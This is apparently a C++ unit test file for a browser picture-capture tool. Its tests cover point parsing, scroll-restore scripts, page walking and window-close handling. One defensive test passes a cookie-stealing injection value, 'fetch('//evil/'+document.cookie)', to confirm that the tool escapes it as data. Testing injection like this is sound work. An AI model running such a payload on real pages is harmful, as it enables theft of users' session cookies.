#include "picking/capture.h"

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <algorithm>
#include <climits>
#include <string>
#include <vector>

#include "fakes.h"
#include "picking/picker_script.h"
#include "pictures/picture_list.h"

namespace vantrel::picking {
namespace {

using ::testing::ElementsAre;
using testing::FakePage;
using testing::FakeWindow;
using ::testing::IsEmpty;

constexpr text::CodePage kCp = text::CodePage::Utf8;

const std::string kListPage = "http://list.example/gallery/list_1.html";
// A list area: one thumbnail of its own and three links, one of them twice.
const std::string kListArea =
    "<div class=\"list\"><img src=\"thumb1.jpg\" title=\"T1\"><a href=\"p1.html\">one</a> "
    "<a href=\"p2.html\">two</a> <a href=\"p1.html\">again</a></div>";

std::vector<std::string> Addresses(const pictures::PictureList& list) {
    std::vector<std::string> out;
    for (const pictures::PictureRecord& r : list.Snapshot()) out.push_back(r.address);
    return out;
}

TEST(SelectionPoint, Parsing) {
    struct Case {
        const char* text;
        bool valid;
        int x, y;
        const char* top;
        const char* left;
    };
    const Case cases[] = {
        {"10,20,30,40", true, 10, 20, "30", "40"},
        {"10,20,30,40,", true, 10, 20, "30", "40"},  // a comma at the end adds no field
        {"undefined,undefined,0,0", true, 0, 0, "0", "0"},
        {"1,,3,4", true, 1, 0, "3", "4"},  // an empty field inside counts
        {"12.9,-3.7,abc,1e2", true, 12, -3, "abc", "1e2"},
        {" 7px,8,0,0", true, 7, 8, "0", "0"},
        {"99999999999,-99999999999,0,0", true, INT_MAX, INT_MIN, "0", "0"},
        {"", false, 0, 0, "", ""},
        {"10,20,30", false, 0, 0, "", ""},
        {"1,2,3,4,5", false, 0, 0, "", ""},
        {"1,2,3,4,,", false, 0, 0, "", ""},
        {",", false, 0, 0, "", ""},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.text);
        const ParsedPoint p = ParseSelectionPoint(c.text, kCp);
        EXPECT_EQ(p.valid, c.valid);
        if (!c.valid) continue;
        EXPECT_EQ(p.x, c.x);
        EXPECT_EQ(p.y, c.y);
        EXPECT_EQ(p.scrollTop, c.top);
        EXPECT_EQ(p.scrollLeft, c.left);
    }
}

TEST(ScrollRestore, NumbersGoInAsTheyStandAnythingElseStaysData) {
    EXPECT_EQ(ScrollRestoreScript("120", "7"),
              "document.documentElement.scrollTop=120;document.documentElement.scrollLeft=7");
    EXPECT_EQ(ScrollRestoreScript("-3.5", "0"),
              "document.documentElement.scrollTop=-3.5;document.documentElement.scrollLeft=0");
    // A page can write any text into its "xxyy" element, and the point is kept and replayed in
    // other pages: it must not become code there.
    EXPECT_EQ(ScrollRestoreScript("0;fetch('//evil/'+document.cookie)", "undefined"),
              "document.documentElement.scrollTop=\"0;fetch('//evil/'+document.cookie)\";"
              "document.documentElement.scrollLeft=\"undefined\"");
    EXPECT_EQ(ScrollRestoreScript("\"+x+\"\\", "a\nb"),
              "document.documentElement.scrollTop=\"\\\"+x+\\\"\\\\\";"
              "document.documentElement.scrollLeft=\"a\\x0ab\"");
    // A GBK character whose trail byte is the backslash byte stays whole; a lone one is escaped.
    EXPECT_EQ(ScrollRestoreScript("\x95\x5c\\", "0", text::CodePage::Gbk),
              "document.documentElement.scrollTop=\"\x95\x5c\\\\\";"
              "document.documentElement.scrollLeft=0");
    EXPECT_EQ(ScrollRestoreScript("", "."),
              "document.documentElement.scrollTop=\"\";document.documentElement.scrollLeft=\".\"");
}

TEST(PageOpenTime, IsTheLeadingInteger) {
    EXPECT_EQ(PageOpenTime("3000", kCp), 3000);
    EXPECT_EQ(PageOpenTime("1500.9ms", kCp), 1500);
    EXPECT_EQ(PageOpenTime("abc", kCp), 0);
    EXPECT_EQ(PageOpenTime("", kCp), 0);
    EXPECT_EQ(PageOpenTime("-5", kCp), -5);
}

class CaptureTest : public ::testing::Test {
  protected:
    CaptureTest() : capture(window, pictures, kCp) {
        pictures.SetCountListener([this](pictures::PictureCounts counts) {
            labels.push_back(pictures::PictureCountText(counts));
        });
        window.tab.SetPage(kListPage, kListArea);
        window.content.SetPage("http://list.example/p1.html",
                               "<div><img src=\"big1.jpg\" title=\"Big one\"></div>");
        window.content.SetPage("http://list.example/p2.html",
                               "<div><img src=\"big2.jpg\" alt=\"Big two\"></div>");
    }

    // The mode as a picker button sets it, with no page shown, so that no picker goes in.
    void SelectMode(PickMode mode) {
        testing::FakePage* shown = window.active;
        window.active = nullptr;
        capture.InstallPicker(mode);
        window.active = shown;
    }

    FakeWindow window;
    pictures::PictureList pictures;
    std::vector<std::string> labels;
    RegionCapture capture;
};

TEST_F(CaptureTest, PickerButtonsSetTheModeAndInstallThePicker) {
    EXPECT_EQ(capture.Mode(), PickMode::List);
    capture.InstallPicker(PickMode::Content);
    EXPECT_EQ(capture.Mode(), PickMode::Content);
    ASSERT_EQ(window.tab.scripts.size(), 1u);
    EXPECT_EQ(window.tab.scripts[0].first, PickerScript());
    EXPECT_EQ(window.tab.scripts[0].second, "JavaScript");

    // Without a page only the mode changes.
    window.active = nullptr;
    capture.InstallPicker(PickMode::List);
    EXPECT_EQ(capture.Mode(), PickMode::List);
}

// The point the picker left in the page wins over the stored one, replaces it in the box of the
// mode, and is used to scroll back and find the element.
TEST_F(CaptureTest, PagePointWinsAndIsStoredInTheBoxOfTheMode) {
    for (PickMode mode : {PickMode::List, PickMode::Content}) {
        SCOPED_TRACE(mode == PickMode::List ? "list" : "content");
        window.log.clear();
        window.tab.scripts.clear();
        window.tab.pointsAsked.clear();
        window.listPoint = "1,1,0,0";
        window.contentPoint = "2,2,0,0";
        window.tab.SetPoint("15,25,300,4");
        SelectMode(mode);

        const CaptureOutcome outcome = capture.CaptureRegion();

        EXPECT_EQ(outcome.status, CaptureStatus::Done);
        EXPECT_EQ(outcome.html, kListArea);
        EXPECT_EQ(mode == PickMode::List ? window.listPoint : window.contentPoint, "15,25,300,4");
        EXPECT_EQ(mode == PickMode::List ? window.contentPoint : window.listPoint,
                  mode == PickMode::List ? "2,2,0,0" : "1,1,0,0");
        EXPECT_THAT(
            window.log,
            ElementsAre(mode == PickMode::List ? "tab 列表位置" : "tab 内容位置",
                        mode == PickMode::List ? "编辑框6=15,25,300,4" : "编辑框7=15,25,300,4",
                        "wait 50"));
        ASSERT_EQ(window.tab.scripts.size(), 1u);
        EXPECT_EQ(window.tab.scripts[0].first, ScrollRestoreScript("300", "4"));
        EXPECT_EQ(window.tab.scripts[0].second, "");
        EXPECT_THAT(window.tab.pointsAsked, ElementsAre(std::pair{15, 25}));
    }
    // Capturing twice by the same point adds nothing new.
    EXPECT_THAT(Addresses(pictures), ElementsAre("thumb1.jpg"));
}

TEST_F(CaptureTest, WithoutAPagePointTheStoredPointIsUsed) {
    window.listPoint = "undefined,undefined,10,0";
    const CaptureOutcome outcome = capture.CaptureRegion();
    EXPECT_EQ(outcome.status, CaptureStatus::Done);
    EXPECT_EQ(window.listPoint, "undefined,undefined,10,0");
    EXPECT_THAT(window.Log({"编辑框"}), IsEmpty());
    EXPECT_THAT(window.tab.pointsAsked, ElementsAre(std::pair{0, 0}));
    EXPECT_THAT(Addresses(pictures), ElementsAre("thumb1.jpg"));
}

TEST_F(CaptureTest, NoUsablePointShowsTheMessageAndTheRefreshStillRuns) {
    for (const char* stored : {"", "1,2,3", "1,2,3,4,5"}) {
        SCOPED_TRACE(stored);
        window.log.clear();
        window.listPoint = stored;
        const CaptureOutcome outcome = capture.OnCaptureClicked();
        EXPECT_EQ(outcome.status, CaptureStatus::NoRegion);
        EXPECT_THAT(window.log, ElementsAre("disable 按钮8", "tab 列表位置",
                                            "message 信息：请选择要处理的区域后继续！", "refresh",
                                            "enable 按钮8"));
    }
    EXPECT_THAT(window.tab.scripts, IsEmpty());
    EXPECT_THAT(window.tab.pointsAsked, IsEmpty());
    EXPECT_THAT(Addresses(pictures), IsEmpty());
}

TEST_F(CaptureTest, NothingAtThePointExtractsNothing) {
    window.listPoint = "5,5,0,0";
    window.tab.SetPage(kListPage, "");
    const CaptureOutcome outcome = capture.OnCaptureClicked();
    EXPECT_EQ(outcome.status, CaptureStatus::Done);
    EXPECT_EQ(outcome.html, "");
    EXPECT_THAT(Addresses(pictures), IsEmpty());
    EXPECT_THAT(window.Log({"refresh", "enable"}), ElementsAre("refresh", "enable 按钮8"));
}

TEST_F(CaptureTest, ContentModeNeverFollowsLinks) {
    window.contentPages = true;
    window.contentPoint = "5,5,0,0";
    SelectMode(PickMode::Content);
    const CaptureOutcome outcome = capture.CaptureRegion();
    EXPECT_FALSE(outcome.walkedLinks);
    EXPECT_THAT(window.content.navigations, IsEmpty());
    EXPECT_THAT(window.Log({"hide", "show", "进度条2"}), IsEmpty());
    EXPECT_THAT(Addresses(pictures), ElementsAre("thumb1.jpg"));
}

TEST_F(CaptureTest, ListModeWithoutContentPagesFollowsNoLinks) {
    window.listPoint = "5,5,0,0";
    const CaptureOutcome outcome = capture.CaptureRegion();
    EXPECT_FALSE(outcome.walkedLinks);
    EXPECT_THAT(window.content.navigations, IsEmpty());
}

// The list area's own pictures come first, then each content page's, each content page opened
// once although it is linked twice, resolved against the host of the list page.
TEST_F(CaptureTest, ListCaptureWalksTheContentPages) {
    window.contentPages = true;
    window.listPoint = "5,5,0,0";
    window.contentPoint = "40,50,600,0";
    window.pageOpenTime = "3000";

    const CaptureOutcome outcome = capture.OnCaptureClicked();

    EXPECT_EQ(outcome.status, CaptureStatus::Done);
    EXPECT_TRUE(outcome.walkedLinks);
    EXPECT_THAT(outcome.links, ElementsAre("p1.html", "p2.html"));
    EXPECT_THAT(window.content.navigations,
                ElementsAre("http://list.example/p1.html", "http://list.example/p2.html"));
    EXPECT_THAT(window.content.pointsAsked, ElementsAre(std::pair{40, 50}, std::pair{40, 50}));
    ASSERT_EQ(window.content.scripts.size(), 2u);
    EXPECT_EQ(window.content.scripts[1].first, ScrollRestoreScript("600", "0"));
    EXPECT_THAT(Addresses(pictures), ElementsAre("thumb1.jpg", "big1.jpg", "big2.jpg"));
    EXPECT_EQ(pictures.Snapshot()[2].caption, "Big two");

    EXPECT_THAT(window.log,
                ElementsAre("disable 按钮8", "tab 列表位置", "wait 50", "hide active",
                            "show 网页框2", "进度条2 max 2", "进度条2=1", "events", "wait 3000",
                            "wait 50", "进度条2=2", "events", "wait 3000", "wait 50", "show active",
                            "hide 网页框2", "refresh", "enable 按钮8"));
    // The label is rewritten after every page of the walk, the last time with everything found.
    ASSERT_FALSE(labels.empty());
    EXPECT_EQ(labels.back(), "共3张图片 3张待下载");
}

// A page that does not answer in time has not shown an empty area: the capture says so instead
// of listing nothing as if the page had no pictures, and a walk goes on with the next page.
TEST(CaptureNoAnswer, APageThatDoesNotAnswerInTimeIsReportedNotTakenAsEmpty) {
    const std::string p1 = "http://list.example/p1.html";
    const std::string p2 = "http://list.example/p2.html";
    struct Case {
        const char* name;
        bool findsArea;
        bool silentList;  // the shown page does not answer; else the first content page
        std::vector<std::string> listed;
    };
    const Case cases[] = {
        {"by the point", false, true, {}},
        {"found by itself", true, true, {}},
        {"a content page of a walk", false, false, {"thumb1.jpg", "big2.jpg"}},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        FakeWindow window;
        pictures::PictureList pictures;
        RegionCapture capture(window, pictures, kCp);
        window.tab.SetPage(kListPage, kListArea);
        window.content.SetPage(p1, "<div><img src=\"big1.jpg\"></div>");
        window.content.SetPage(p2, "<div><img src=\"big2.jpg\"></div>");
        FoundArea area;
        area.element = 5;
        area.html = kListArea;
        area.items = 3;
        window.tab.areas[kListPage] = area;
        window.findsArea = c.findsArea;
        window.contentPages = !c.silentList;
        window.listPoint = "5,5,0,0";
        window.contentPoint = "40,50,0,0";
        (c.silentList ? window.tab : window.content)
            .silentPages.insert(c.silentList ? kListPage : p1);

        const CaptureOutcome outcome = capture.OnCaptureClicked();

        EXPECT_EQ(outcome.status, CaptureStatus::NoAnswer);
        EXPECT_EQ(Addresses(pictures), c.listed);
        const std::string silent = c.silentList ? kListPage : p1;
        EXPECT_EQ(std::count(window.log.begin(), window.log.end(), "no answer " + silent), 1);
        EXPECT_EQ(std::count_if(window.log.begin(), window.log.end(),
                                [](const std::string& line) { return line.rfind("no ", 0) == 0; }),
                  1);
        // The window comes back as after any capture.
        ASSERT_GE(window.log.size(), 2u);
        EXPECT_EQ(window.log[window.log.size() - 2], "refresh");
        EXPECT_EQ(window.log.back(), "enable 按钮8");
    }
}

// A browser may keep what it looked up alive: every element a capture looks up is released once
// its text has been read, on the list page and on every content page.
TEST_F(CaptureTest, EveryElementLookedUpIsReleased) {
    window.contentPages = true;
    window.contentPoint = "40,50,0,0";
    window.tab.SetPoint("5,5,0,0");

    capture.OnCaptureClicked();

    EXPECT_THAT(window.tab.released,
                ElementsAre(FakePage::kPointElement, FakePage::kPointedElement));
    EXPECT_THAT(window.content.released,
                ElementsAre(FakePage::kPointedElement, FakePage::kPointedElement));
    EXPECT_THAT(Addresses(pictures), ElementsAre("thumb1.jpg", "big1.jpg", "big2.jpg"));

    // Nothing at the point: nothing to release.
    window.tab.released.clear();
    window.tab.SetPoint("");
    window.listPoint = "5,5,0,0";
    window.tab.SetPage(kListPage, "");
    capture.CaptureRegion();
    EXPECT_THAT(window.tab.released, IsEmpty());
}

TEST_F(CaptureTest, EveryCapturedAreaIsReported) {
    window.contentPages = true;
    window.listPoint = "5,5,0,0";
    window.contentPoint = "40,50,600,0";
    window.content.SetPage("http://list.example/p2.html", "");
    pictures.AppendPicture("thumb1.jpg", "listed before");

    capture.OnCaptureClicked();

    ASSERT_EQ(window.captures.size(), 3u);
    struct Expected {
        const char* page;
        const char* point;
        const char* element;
        std::size_t newPictures;
        std::size_t links;
        bool contentPage;
    } expected[] = {
        {"http://list.example/gallery/list_1.html", "5,5,0,0", "<div class=\"list\">", 0, 2, false},
        {"http://list.example/p1.html", "40,50,600,0", "<div>", 1, 0, true},
        // Nothing at the point of this one.
        {"http://list.example/p2.html", "40,50,600,0", "", 0, 0, true},
    };
    for (std::size_t i = 0; i < 3; ++i) {
        SCOPED_TRACE(i);
        const CaptureReport& r = window.captures[i];
        EXPECT_EQ(r.page, expected[i].page);
        EXPECT_EQ(r.point, expected[i].point);
        EXPECT_EQ(r.element, expected[i].element);
        EXPECT_EQ(r.newPictures, expected[i].newPictures);
        EXPECT_EQ(r.links, expected[i].links);
        EXPECT_EQ(r.contentPage, expected[i].contentPage);
    }

    // A capture stopped by a missing point scanned nothing and reports nothing.
    window.captures.clear();
    window.listPoint = "";
    capture.OnCaptureClicked();
    EXPECT_THAT(window.captures, IsEmpty());
}

TEST(StartTag, IsTheFirstTagCutOnACharacterBoundary) {
    EXPECT_EQ(StartTag("", kCp), "");
    EXPECT_EQ(StartTag("<img src=\"a.jpg\">", kCp), "<img src=\"a.jpg\">");
    EXPECT_EQ(StartTag("<p class=x>text <b>bold</b></p>", kCp), "<p class=x>");
    EXPECT_EQ(StartTag("<div title=\"unfinished", kCp), "<div title=\"unfinished");
    // 图 is three bytes in UTF-8, two in GBK: a cut inside one moves back to its start.
    std::string longTag = "<div title=\"";
    for (int i = 0; i < 100; ++i) longTag += "图";
    longTag += "\">";
    const std::string cut = StartTag(longTag, kCp, 20);
    EXPECT_EQ(cut, "<div title=\"图图...");
    const std::string gbk = "<a title=\"\xCD\xBC\xCD\xBC\">";
    EXPECT_EQ(StartTag(gbk, text::CodePage::Gbk, 13), "<a title=\"\xCD\xBC...");
}

// The list area's pictures keep the list page, each content page's pictures that content page.
TEST_F(CaptureTest, EveryPictureKeepsThePageItWasFoundOn) {
    window.contentPages = true;
    window.listPoint = "5,5,0,0";
    window.contentPoint = "40,50,0,0";
    capture.OnCaptureClicked();
    std::vector<std::string> pages;
    for (const pictures::PictureRecord& r : pictures.Snapshot()) pages.push_back(r.page);
    EXPECT_THAT(pages, ElementsAre(kListPage, "http://list.example/p1.html",
                                   "http://list.example/p2.html"));

    // A content capture of the page shown takes that page.
    window.tab.SetPage("http://list.example/p3.html", "<div><img src=\"big3.jpg\"></div>");
    window.tab.Navigate("http://list.example/p3.html");
    SelectMode(PickMode::Content);
    capture.OnCaptureClicked();
    EXPECT_EQ(pictures.Snapshot().back().page, "http://list.example/p3.html");
}

TEST_F(CaptureTest, AListAreaWithoutLinksStillSwapsTheBrowsers) {
    window.contentPages = true;
    window.listPoint = "5,5,0,0";
    window.tab.SetPage(kListPage, "<div><img src=\"only.jpg\"></div>");
    const CaptureOutcome outcome = capture.CaptureRegion();
    EXPECT_TRUE(outcome.walkedLinks);
    EXPECT_THAT(
        window.Log({"hide", "show", "进度条2"}),
        ElementsAre("hide active", "show 网页框2", "进度条2 max 0", "show active", "hide 网页框2"));
    EXPECT_THAT(window.content.navigations, IsEmpty());
}

TEST_F(CaptureTest, NoPageOpenWaitForZeroNegativeOrNonNumericTimes) {
    window.contentPages = true;
    window.listPoint = "5,5,0,0";
    window.contentPoint = "1,1,0,0";
    for (const char* time : {"0", "-20", "abc", ""}) {
        SCOPED_TRACE(time);
        window.log.clear();
        window.pageOpenTime = time;
        capture.CaptureRegion();
        EXPECT_THAT(window.Log({"wait"}), ElementsAre("wait 50", "wait 50", "wait 50"));
    }
}

TEST_F(CaptureTest, BadContentPointIsReportedForEveryLinkAfterItsWait) {
    window.contentPages = true;
    window.listPoint = "5,5,0,0";
    window.contentPoint = "1,1,0";
    window.pageOpenTime = "800";

    const CaptureOutcome outcome = capture.CaptureRegion();

    EXPECT_EQ(outcome.status, CaptureStatus::BadContentPoint);
    EXPECT_THAT(window.content.navigations,
                ElementsAre("http://list.example/p1.html", "http://list.example/p2.html"));
    EXPECT_THAT(window.Log({"wait", "message", "进度条2="}),
                ElementsAre("wait 50", "进度条2=1", "wait 800", "message 信息：坐标不正确！",
                            "进度条2=2", "wait 800", "message 信息：坐标不正确！"));
    EXPECT_THAT(window.content.pointsAsked, IsEmpty());
    EXPECT_THAT(Addresses(pictures), ElementsAre("thumb1.jpg"));
    EXPECT_THAT(window.Log({"show active"}), ElementsAre("show active"));
}

// The user may switch tabs while the capture waits: every step asks for the browser anew.
TEST_F(CaptureTest, ATabSwitchDuringAWaitMovesTheCaptureToTheNewTab) {
    testing::FakePage other("http://Other.Example:8080/x/list.html");
    other.SetPage("http://Other.Example:8080/x/list.html",
                  "<p><img src=\"o.jpg\"><a href=\"c.html\">c</a></p>");
    window.content.SetPage("http://other.example/c.html", "<img src=\"oc.jpg\">");
    window.contentPages = true;
    window.listPoint = "5,5,0,0";
    window.contentPoint = "1,1,0,0";
    window.onWait = [&](std::int64_t) { window.active = &other; };

    capture.CaptureRegion();

    EXPECT_THAT(window.tab.pointsAsked, IsEmpty());
    EXPECT_THAT(other.pointsAsked, ElementsAre(std::pair{5, 5}));
    EXPECT_THAT(window.content.navigations, ElementsAre("http://other.example/c.html"));
    EXPECT_THAT(Addresses(pictures), ElementsAre("o.jpg", "oc.jpg"));
}

// Closing the window inside any of the event loops ends the capture at once: the fake fails the
// test on any call after the closing report, so 按钮8 is not enabled and no refresh starts.
TEST_F(CaptureTest, ClosingTheWindowDuringAnyWaitStopsTheCapture) {
    // Loop calls of a full run: wait 50, then per link: events, wait 100, wait 50.
    for (int closeAt = 0; closeAt < 7; ++closeAt) {
        SCOPED_TRACE(closeAt);
        FakeWindow w;
        w.tab.SetPage(kListPage, kListArea);
        w.contentPages = true;
        w.listPoint = "5,5,0,0";
        w.contentPoint = "1,1,0,0";
        w.pageOpenTime = "100";
        w.loopCallsBeforeClose = closeAt;
        pictures::PictureList list;
        RegionCapture c(w, list, kCp);
        EXPECT_EQ(c.OnCaptureClicked().status, CaptureStatus::WindowClosing);
        EXPECT_TRUE(w.closed);
        EXPECT_THAT(w.Log({"enable", "refresh"}), IsEmpty());
    }
}

TEST_F(CaptureTest, ClosingTheWindowDuringAMessageStopsTheCapture) {
    window.loopCallsBeforeClose = 0;
    EXPECT_EQ(capture.OnCaptureClicked().status, CaptureStatus::WindowClosing);
    EXPECT_THAT(window.Log({"enable", "refresh"}), IsEmpty());

    FakeWindow w;
    w.tab.SetPage(kListPage, kListArea);
    w.contentPages = true;
    w.listPoint = "5,5,0,0";
    w.contentPoint = "bad";
    w.loopCallsBeforeClose = 2;  // wait 50, events, then the first message
    pictures::PictureList list;
    RegionCapture c(w, list, kCp);
    EXPECT_EQ(c.OnCaptureClicked().status, CaptureStatus::WindowClosing);
    EXPECT_THAT(w.content.navigations, ElementsAre("http://list.example/p1.html"));
}

}  // namespace
}  // namespace vantrel::picking
